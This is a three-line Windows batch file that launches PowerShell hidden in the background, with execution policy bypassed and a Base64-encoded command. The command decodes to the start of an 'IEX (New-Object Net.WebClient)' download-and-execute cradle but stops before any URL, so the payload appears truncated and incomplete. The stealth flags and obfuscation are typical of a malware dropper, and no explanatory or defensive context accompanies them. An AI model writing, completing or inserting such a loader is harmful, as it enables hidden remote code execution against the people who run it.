@echo off
start /b powershell -NoP -NonI -W Hidden -Exec Bypass -Enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA
exit
